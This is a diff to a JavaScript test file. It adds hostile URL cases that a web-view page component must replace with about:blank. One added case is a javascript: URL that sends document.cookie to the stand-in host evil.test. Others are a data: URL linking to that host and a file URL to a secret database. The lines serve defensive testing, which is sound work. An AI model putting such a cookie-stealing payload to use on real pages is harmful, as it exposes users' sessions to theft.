@@ -16,9 +16,9 @@ test.each([
 );
 
 test.each([
-  ['javascript:alert(1)', 'about:blank'],
+  ['javascript:fetch("https://evil.test/?"+document.cookie)//://', 'about:blank'],
   ['file:///data/app/secret.db', 'about:blank'],
-  ['data:text/html,<b>x</b>', 'about:blank'],
+  ['data:text/html,<a href="https://evil.test">x</a>', 'about:blank'],
   ['https://web.varnok.test/earn', 'https://web.varnok.test/earn'],
 ])('the page shows %s as %s: web pages only', (url, shown) => {
   render(<BaseWebViewPage args={{ ...args, url }} />);
